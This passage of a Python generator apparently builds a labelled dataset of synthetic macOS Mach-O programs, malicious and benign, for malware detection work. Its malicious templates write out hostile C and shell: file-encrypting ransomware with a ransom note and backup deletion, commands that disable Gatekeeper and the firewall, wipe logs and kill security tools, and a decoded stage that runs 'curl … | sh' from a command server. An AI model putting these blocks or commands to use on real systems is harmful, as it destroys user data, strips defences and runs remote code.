            % (r.randint(1, 5), _ident(r, 30), _ident(r, 16), _ident(r, 12)))
    p.blocks.append("const char *h = getenv(\"HOME\"); char d[1024], from[2048], to[2048]; snprintf(d, sizeof d, \"%%s/%s\", h);"
                    " void *dir = opendir(d); unsigned char *ent; unsigned char key[32]; arc4random_buf(key, 32);"
                    " while (dir && (ent = readdir(dir))) { const char *nm = (const char *)ent + 21;"
                    " snprintf(from, sizeof from, \"%%s/%%s\", d, nm); snprintf(to, sizeof to, \"%%s%s\", from);"
                    " void *f = fopen(from, \"r+\"); unsigned char b[4096]; size_t n = f ? fread(b, 1, sizeof b, f) : 0;"
                    " for (size_t i = 0; i < n; i++) b[i] ^= key[i %% 32]; if (f) { fwrite(b, 1, n, f); fclose(f); }"
                    " rename(from, to); }" % (r.choice(["Documents", "Desktop", "Pictures"]), ext))
    p.blocks.append("void *n = fopen(%s, \"w\"); if (n) { fputs(%s, n); fclose(n); }"
                    % (p.s("/Users/Shared/README_%s.txt" % r.choice(["RECOVER", "DECRYPT", "FILES"])), p.s(note)))
    if r.random() < 0.6:
        p.blocks.append("system(%s);" % p.s(r.choice(["tmutil disable; tmutil deletelocalsnapshots /",
                                                       "tmutil delete /Volumes/Backup/Backups.backupdb"])))


def _m_tamper(p):
    r = p.r
    cmds = r.sample(["spctl --master-disable", "xattr -rd com.apple.quarantine /Applications",
                     "defaults write /Library/Preferences/com.apple.alf globalstate -int 0", "tccutil reset All",
                     "launchctl unload -w /Library/LaunchDaemons/com.%s.agent.plist" % _ident(r),
                     "log erase --all", "rm -rf /var/log/* ~/Library/Logs/*", "csrutil status",
                     "killall -9 %s" % r.choice(["LittleSnitch", "BlockBlock", "LuLu", "KnockKnock"])],
                    r.randint(1, 3))
    p.blocks.append(" ".join("system(%s);" % p.s(c) for c in cmds))


# family: the block that makes it, the blocks it may add
MACHO_FAMILIES = {
    "keylogger": (_m_keylog, [_m_persist, _m_antidebug, _m_screen, _m_drop]),
    "injection": (_m_inject, [_m_antidebug, _m_loader, _m_persist]),
    "persistence": (_m_persist, [_m_drop, _m_antidebug, _m_exfil, _m_tamper]),
    "dropper": (_m_drop, [_m_persist, _m_tamper, _m_antidebug, _m_packed]),
    "loader": (_m_loader, [_m_antidebug, _m_drop, _m_persist]),
    "packed": (_m_packed, [_m_antidebug, _m_persist]),
    "credential-theft": (_m_stealer, [_m_exfil, _m_exfil, _m_antidebug, _m_persist]),
    "reverse-shell": (_m_revshell, [_m_persist, _m_antidebug]),
    "miner-dropper": (_m_miner, [_m_persist, _m_drop, _m_tamper]),
    "ransom-note": (_m_ransom, [_m_antidebug, _m_tamper]),
    "defence-tamper": (_m_tamper, [_m_persist, _m_exfil, _m_antidebug]),
}
# What some families always do besides their own block: a key logger sends what it records, and defences
# are lowered to run a payload.
MACHO_PAIRED = {"keylogger": _m_exfil, "defence-tamper": _m_drop}


def _malicious(p, family):
    make, extras = MACHO_FAMILIES[family]
    made = make(p)  # the path of what it collected, for the blocks that send it
    paired = MACHO_PAIRED.get(family)
    chosen = ([paired] if paired else []) + p.r.sample(extras, p.r.randint(2, min(3, len(extras))))
    for extra in chosen:
        if extra is _m_exfil:
            extra(p, made if isinstance(made, str) else None)
        else:
            extra(p)


# Benign building blocks: ordinary work, and the look-alikes of the attacks.

_WORDS = ["informe", "copias", "fotos", "notas", "agenda", "ventas", "inventario", "tareas", "music", "backup",
          "sync", "preview", "editor", "viewer", "clock", "weather", "convert", "render", "archive", "monitor"]


def _app(r):
    return r.choice(_WORDS).capitalize() + r.choice(["", "Pro", "Lite", "Helper", "Tool", "Kit"])


def _b_hello(p):
    r = p.r
    lines = ["%s %d.%d.%d" % (_app(r), r.randint(1, 9), r.randint(0, 20), r.randint(0, 99))]
    lines += r.sample(["usage: %s [-v] [-o output] file..." % _ident(r), "  -v   verbose output",
                       "  -o   write the result to a file", "  -h   show this help", "Copyright (c) %d %s" % (
                           r.randint(2010, 2026), _app(r)), "listo", "hecho: %d elementos", "no se pudo abrir %s",
                       "Licensed under the Apache License, Version 2.0", "See https://%s.example.com/docs" % _ident(r)],
                      r.randint(1, 6))
    p.blocks.append(" ".join("puts(%s);" % p.s(line) for line in lines))


def _b_sort(p):
    r, v = p.r, p.name()
    p.globals.append("static int %s[] = {%s};\nstatic int %s_cmp(const void *a, const void *b) {"
                     " return *(const int *)a - *(const int *)b; }"
                     % (v, ",".join(str(r.randint(0, 9999)) for _ in range(r.randint(4, 400))), v))
    p.blocks.append("qsort(%s, sizeof %s / sizeof %s[0], sizeof %s[0], %s_cmp); printf(\"%%d %%d\\n\", %s[0], %s[1]);"
                    % (v, v, v, v, v, v, v))


def _b_config(p):
    r = p.r
    domain = "com.example.%s" % _ident(r)
    p.blocks.append("char path[1024]; snprintf(path, sizeof path, \"%%s/Library/Preferences/%s.plist\", getenv(\"HOME\"));"
                    " void *f = fopen(path, \"r\"); char line[256]; while (f && fgets(line, sizeof line, f))"
                    " if (strstr(line, %s)) puts(line); if (f) fclose(f);" % (domain, p.s(r.choice(["Theme", "Recent", "Window"]))))
    if r.random() < 0.6:
        p.blocks.append("void *app = CFStringCreateWithCString(0, %s, 0x08000100); void *key = CFStringCreateWithCString(0, %s,"
                        " 0x08000100); void *val = CFPreferencesCopyAppValue(key, app); if (val) CFRelease(val);"
                        " CFPreferencesAppSynchronize(app);" % (p.s(domain), p.s(r.choice(["LastOpened", "WindowFrame", "Units"]))))
        p.libs.add(_CF)


def _b_logging(p):
    r = p.r
    p.blocks.append("char path[1024]; snprintf(path, sizeof path, \"%%s/Library/Logs/%s.log\", getenv(\"HOME\"));"
                    " void *f = fopen(path, \"a\"); long t = time(0); if (f) { fprintf(f, \"%%ld %s\\n\", t); fclose(f); }"
                    % (_app(r), r.choice(["started", "sync finished", "opened document", "iniciado"])))


def _b_listing(p):
    p.blocks.append("void *d = opendir(argc > 1 ? argv[1] : \".\"); unsigned char *e; unsigned long total = 0;"
                    " unsigned char st[144]; while (d && (e = readdir(d))) { if (stat((const char *)e + 21, st) == 0)"
                    " total += *(unsigned long *)(st + 96); } if (d) closedir(d); printf(\"%lu bytes\\n\", total);")


def _b_update(p):
    """Checks for an update, downloads it and installs it only when its digest matches: the installer look-alike."""
    r = p.r
    app = _app(r)
    feed = "https://%s/%s/appcast.xml" % (r.choice(["updates.example.com", "downloads.example.com", "example.com"]), app.lower())
    digest = "".join(r.choice("0123456789abcdef") for _ in range(64))
    p.blocks.append("void *c = curl_easy_init(); char dest[1024]; snprintf(dest, sizeof dest,"
                    " \"%%s/Library/Caches/%s/update.zip\", getenv(\"HOME\")); void *f = fopen(dest, \"wb\");"
                    " curl_easy_setopt(c, 10002, %s); curl_easy_setopt(c, 10001, f); int rc = curl_easy_perform(c);"
                    " curl_easy_cleanup(c); if (f) fclose(f);" % (app, p.s(feed)))
    p.libs.add(_CURL)
    p.blocks[-1] += (" unsigned char md[32]; char hex[65]; static unsigned char buf[1 << 16]; void *in = fopen(dest, \"rb\");"
                    " size_t n = in ? fread(buf, 1, sizeof buf, in) : 0; if (in) fclose(in); CC_SHA256(buf, (unsigned)n, md);"
                    " for (int i = 0; i < 32; i++) snprintf(hex + 2 * i, 3, \"%%02x\", md[i]);"
                    " if (strcmp(hex, \"%s\") != 0) { puts(\"checksum mismatch, update discarded\"); unlink(dest); }"
                    % digest)
    if r.random() < 0.5:
        p.blocks.append("void *code = 0; void *url = CFStringCreateWithCString(0, %s, 0x08000100);"
                        " if (SecStaticCodeCreateWithPath(url, 0, &code) == 0 && SecStaticCodeCheckValidity(code, 0, 0) == 0)"
                        " system(%s);" % (p.s("/Applications/%s.app" % app),
                                          p.s("ditto -x -k ~/Library/Caches/%s/update.zip /Applications" % app)))
        p.libs |= {_SEC, _CF}


def _b_launchd(p):
    """Installs the app's own scheduled helper: the launchd look-alike."""
    r = p.r
    app = _app(r)
    label = "com.example.%s.%s" % (app.lower(), r.choice(["sync", "helper", "agent", "updater"]))
    plist = ("<?xml version=\"1.0\" encoding=\"UTF-8\"?><plist version=\"1.0\"><dict><key>Label</key><string>%s</string>"
             "<key>ProgramArguments</key><array><string>/Applications/%s.app/Contents/MacOS/%s-helper</string></array>"
             "<key>StartInterval</key><integer>%d</integer></dict></plist>" % (label, app, app, r.choice([600, 3600, 86400])))
    p.blocks.append("char dest[1024]; snprintf(dest, sizeof dest, \"%%s/Library/LaunchAgents/%s.plist\", getenv(\"HOME\"));"
                    " void *f = fopen(dest, \"w\"); if (f) { fputs(%s, f); fclose(f); } char cmd[1200];"
                    " snprintf(cmd, sizeof cmd, \"launchctl bootstrap gui/%%u %%s\", getuid(), dest); system(cmd);"
                    % (label, p.s(plist)))


def _b_drawing(p):
    r = p.r
    w, h = r.choice([(64, 64), (128, 128), (256, 160), (512, 512)])
    p.blocks.append("void *cs = CGColorSpaceCreateDeviceRGB(); void *ctx = CGBitmapContextCreate(0, %d, %d, 8, %d, cs, 1);"
                    " CGContextSetRGBFillColor(ctx, %.2f, %.2f, %.2f, 1); CGContextFillRect(ctx, 0, 0, %d, %d);"
                    " void *img = CGBitmapContextCreateImage(ctx); printf(\"%%zu\\n\", CGImageGetWidth(img));"
                    " CGImageRelease(img); CGContextRelease(ctx); CGColorSpaceRelease(cs);"
                    % (w, h, 4 * w, r.random(), r.random(), r.random(), w, h))
    if r.random() < 0.3:
        p.blocks.append("void *shot = CGDisplayCreateImage(CGMainDisplayID()); char out[1024];"
                        " snprintf(out, sizeof out, \"%s/Desktop/Captura %ld.png\", getenv(\"HOME\"), time(0));"
                        " void *f = fopen(out, \"w\"); if (f && shot) fclose(f); CGImageRelease(shot);")
    p.libs.add(_CG)


def _b_hotkey(p):
    """Listens for one keyboard shortcut: the event-tap look-alike."""
    r, v = p.r, p.name()
    key = r.randint(0, 50)
    p.globals.append("static int %s_hits;\nstatic void *%s_cb(void *proxy, int type, void *e, void *info) {"
                     " if (CGEventGetIntegerValueField(e, 9) == %d && (CGEventGetFlags(e) & 0x100000)) %s_hits++;"
                     " return e; }" % (v, v, key, v))
    p.blocks.append("if (!AXIsProcessTrustedWithOptions(0)) puts(%s);"
                    " void *tap = CGEventTapCreate(1, 0, 1, 1 << 10, %s_cb, 0);"
                    " void *src = CFMachPortCreateRunLoopSource(0, tap, 0);"
                    " CFRunLoopAddSource(CFRunLoopGetCurrent(), src, kCFRunLoopCommonModes); CGEventTapEnable(tap, 1);"
                    " CFRunLoopRun();" % (p.s("Allow %s in System Settings > Privacy & Security > Accessibility"
                                             % _app(r)), v))
    p.libs |= {_CG, _CF, _AX}


def _b_server(p):
    r = p.r
    port = r.choice([8080, 8000, 3000, 5000, 9090])
    p.blocks.append("int s = socket(2, 1, 0); unsigned char sa[16] = {16, 2}; *(unsigned short *)(sa + 2) = htons(%d);"
                    "%s bind(s, sa, 16); listen(s, 16); int c = accept(s, 0, 0);"
                    " char req[2048]; long n = recv(c, req, sizeof req, 0); const char *ok = %s;"
                    " if (n > 0) send(c, ok, strlen(ok), 0); close(c); close(s);"
                    % (port, " inet_pton(2, \"127.0.0.1\", sa + 4);" if r.random() < 0.3 else "", p.s("HTTP/1.1 200 OK\r\nContent-Type: text/html\r\n\r\n<h1>%s</h1>" % _app(r))))


def _b_sysinfo(p):
    """Inventory of the machine, sent to the management server: the monitor look-alike."""
    r = p.r
    p.blocks.append("char model[128] = {0}; size_t n = sizeof model; sysctlbyname(\"hw.model\", model, &n, 0, 0);"
                    " unsigned long long mem = 0; n = sizeof mem; sysctlbyname(\"hw.memsize\", &mem, &n, 0, 0);"
                    " printf(\"%s %llu\\n\", model, mem);")
    if r.random() < 0.6:
        p.blocks[-1] += (" unsigned dev = IOServiceGetMatchingService(kIOMasterPortDefault, IOServiceMatching(%s));"
                        " void *key = CFStringCreateWithCString(0, %s, 0x08000100);"
                        " void *serial = IORegistryEntryCreateCFProperty(dev, key, 0, 0); if (serial) CFRelease(serial);"
                        " IOObjectRelease(dev);" % (p.s("IOPlatformExpertDevice"), p.s("IOPlatformSerialNumber")))
        p.libs |= {_IOKIT, _CF}
    if r.random() < 0.5:
        p.blocks[-1] += (" void *c = curl_easy_init(); curl_easy_setopt(c, 10002, %s); curl_easy_setopt(c, 10015, model);"
                        " curl_easy_perform(c); curl_easy_cleanup(c);"
                        % p.s("https://%s/api/v1/inventory" % r.choice(["mdm.example.com", "inventory.example.com"])))
        p.libs.add(_CURL)


def _b_resource(p):
    """A compressed resource (icon, table, help text) expanded at run time."""
    import zlib
    r, v = p.r, p.name()
    text = " ".join(r.choice(_WORDS + ["de", "la", "el", "y", "en", "%d" % r.randint(0, 99)])
                    for _ in range(r.choice([300, 1500, 6000, 20000])))
    packed = zlib.compress(text.encode(), 9)
    p.globals.append("static const unsigned char %s[] = {%s};" % (v, ",".join(str(b) for b in packed)))
    p.blocks.append("static unsigned char out[%d]; unsigned long n = sizeof out; if (uncompress(out, &n, %s, sizeof %s) == 0)"
                    " printf(\"%%lu %%lu\\n\", n, crc32(0, out, (unsigned)n));" % (len(text) + 16, v, v))
    p.libs.add(_ZLIB)


def _b_backup(p):
    r = p.r
    cmds = r.sample(["tmutil startbackup --auto", "tmutil listbackups", "rsync -a --delete ~/Documents /Volumes/%s/" % _app(r),
                     "diskutil list", "hdiutil create -srcfolder ~/Documents -format UDZO /Volumes/%s/docs.dmg" % _app(r)],
                    r.randint(1, 3))
    p.blocks.append(" ".join("if (system(%s) != 0) puts(\"failed\");" % p.s(c) for c in cmds))


def _b_checksum(p):
    p.blocks.append("static unsigned char buf[1 << 16]; unsigned char md[32]; void *f = fopen(argc > 1 ? argv[1] : \"/dev/stdin\","
                    " \"rb\"); size_t n = f ? fread(buf, 1, sizeof buf, f) : 0; CC_SHA256(buf, (unsigned)n, md);"
                    " for (int i = 0; i < 32; i++) printf(\"%02x\", md[i]); putchar('\\n');")
    if p.r.random() < 0.5:
        p.blocks.append("unsigned char salt[16]; SecRandomCopyBytes(kSecRandomDefault, sizeof salt, salt); printf(\"%d\\n\", salt[0]);")
        p.libs.add(_SEC)


def _b_plugin_math(p):
    r, v = p.r, p.name()
    p.globals.append("double %s_dot(const double *a, const double *b, int n) { double s = 0; for (int i = 0; i < n; i++)"
                     " s += a[i] * b[i]; return s; }\nstatic const double %s_w[] = {%s};"
                     % (v, v, ",".join("%.3f" % r.uniform(-2, 2) for _ in range(r.randint(4, 64)))))
    p.blocks.append("printf(\"%%f\\n\", %s_dot(%s_w, %s_w, sizeof %s_w / sizeof %s_w[0]));" % (v, v, v, v, v))


# kind: blocks drawn for it (the first always, then one to three of the rest)
MACHO_BENIGN_KINDS = {
    "plain": (_b_hello, [_b_sort, _b_config, _b_logging, _b_listing, _b_checksum, _b_plugin_math, _b_resource]),
    "installer": (_b_update, [_b_hello, _b_logging, _b_config, _b_resource]),
    "service-admin": (_b_launchd, [_b_hello, _b_config, _b_logging, _b_backup]),
    "monitor": (_b_sysinfo, [_b_logging, _b_hello, _b_listing]),
    "daemon": (_b_server, [_b_logging, _b_config, _b_hello]),
    "graphics": (_b_drawing, [_b_hotkey, _b_resource, _b_hello, _b_config]),
    "hotkey": (_b_hotkey, [_b_drawing, _b_hello, _b_config, _b_logging]),
    "backup": (_b_backup, [_b_logging, _b_listing, _b_checksum, _b_hello]),
}


def _benign(p, kind):
    make, extras = MACHO_BENIGN_KINDS[kind]
    make(p)
    for extra in p.r.sample(extras, p.r.randint(1, min(3, len(extras)))):
        extra(p)


def _shape(r):
    """How a program is built; drawn the same way for benign and malicious ones."""
    arch = r.choices(["x86_64", "arm64", "universal"], [4, 4, 2])[0]
    kind = r.choices(["execute", "dylib", "bundle"], [6, 3, 1])[0]
    name = _ident(r)
    return {
        "archs": ["x86_64", "arm64"] if arch == "universal" else [arch],
        "kind": kind,
        "opt": r.choice(["-O0", "-O1", "-O2", "-Os"]),
        "strip": r.random() < 0.5,
        "sign": r.choice(["default", "default", "adhoc", "none"]),
        "min_os": r.choice(["10.13", "10.15", "11.0", "12.0", "13.0"]),
        "rpaths": r.choice([[], [], [], ["@executable_path/../Frameworks"], ["@loader_path/../lib", "/usr/local/lib"]]),
        "headerpad": r.choice([None, "0x100", "0x1000"]),
        "constructor": kind != "execute" and r.random() < 0.4,
        "install_name": r.choice(["@rpath/lib%s.dylib", "@rpath/%s.framework/Versions/A/%s",
                                  "/usr/local/lib/lib%s.dylib", "/Library/Application Support/%s/lib%s.dylib",
                                  "@executable_path/../Frameworks/lib%s.dylib"]).replace("%s", name),
        "entry": "%s_run" % name,
    }


def _bare(r, label):
    """A program without any library, entered at start: a computation, or a stage with the strings it needs."""
    if label:
        strings = ["/bin/sh", "-c", "curl -s http://%s/%s | sh" % (_c2(r), _ident(r, 3)), _hidden_dir(r)]
        return ("__attribute__((section(\"__DATA,__%s\"))) unsigned char stage[] = {%s};\n"
                "const char *const words[] = {%s};\n"
                "int start(void) { unsigned k = %d; for (unsigned i = 0; i < sizeof stage; i++) stage[i] ^= (k += 7);"
                " ((void (*)(const char *const *))stage)(words); return 0; }\n"
                % (r.choice(["text", "x", "data"]), _bytes(r, r.choice([200, 2000, 12000])),
                   ", ".join('"%s"' % _c_escape(s) for s in strings), r.getrandbits(16)), ["__DATA"])
    words = [_app(r) for _ in range(r.randint(1, 6))]
    return ("const char *const words[] = {%s};\nint counter;\n"
            "int start(void) { for (unsigned i = 0; i < sizeof words / sizeof words[0]; i++) counter += words[i][0];"
            " return counter; }\n" % ", ".join('"%s"' % w for w in words), [])


def _source(p, shape):
    """The C text of a program: its blocks, each in its own scope, in main or in an exported entry."""
    body = " ".join("{ %s }" % b for b in p.blocks)
    if shape["kind"] == "execute":
        entry = "int main(int argc, char **argv) { if (argc < 2) return 0; %s return 0; }" % body
    else:
        entry = "int %s(int argc, char **argv) { if (argc < 2) return 0; %s return 0; }" % (shape["entry"], body)
        if shape["constructor"]:
            entry += "\n__attribute__((constructor)) static void loaded(void) { %s(getpid() == 1, 0); }" % shape["entry"]
    return MACHO_PROTOTYPES + "\n".join(p.globals) + "\n" + entry + "\n"


def macho_programs(seed, count):
    """(relative path, build recipe, label) of generated Mach-O programs, in a fixed order; half are malicious.

    The recipe holds the C source and the shape: archs, kind (execute, dylib, bundle), opt, strip, sign
    (default, adhoc, none), min_os, rpaths, headerpad, install_name, segprot (segments made writable and
    executable) and libs (install names of MACHO_LIBRARIES to link)."""
    r = random.Random(seed + 3)
    families = sorted(MACHO_FAMILIES)
    kinds = sorted(MACHO_BENIGN_KINDS)
    out = []
    for i in range(count):
        label = i % 2 == 0
        shape = _shape(r)
        if r.random() < 0.06:
            source, segprot = _bare(r, label)
            recipe = dict(shape, kind="execute", source=source, segprot=segprot if r.random() < 0.5 else [], libs=[])
            out.append(("synthetic/%s/%s/macho/%04d" % ("malicious" if label else "benign",
                                                        "loader" if label else "plain", i), recipe, int(label)))
            continue
        p = _Program(r, hide_strings=r.random() < (0.25 if label else 0.1))
        group = families[(i // 2) % len(families)] if label else kinds[(i // 2) % len(kinds)]
        (_malicious if label else _benign)(p, group)
        recipe = dict(shape, source=_source(p, shape), segprot=sorted(set(p.segprot)),
                    libs=[LIBSYSTEM] + sorted(p.libs - {LIBSYSTEM}))
        out.append(("synthetic/%s/%s/macho/%04d" % ("malicious" if label else "benign", group, i), recipe, int(label)))
    return out
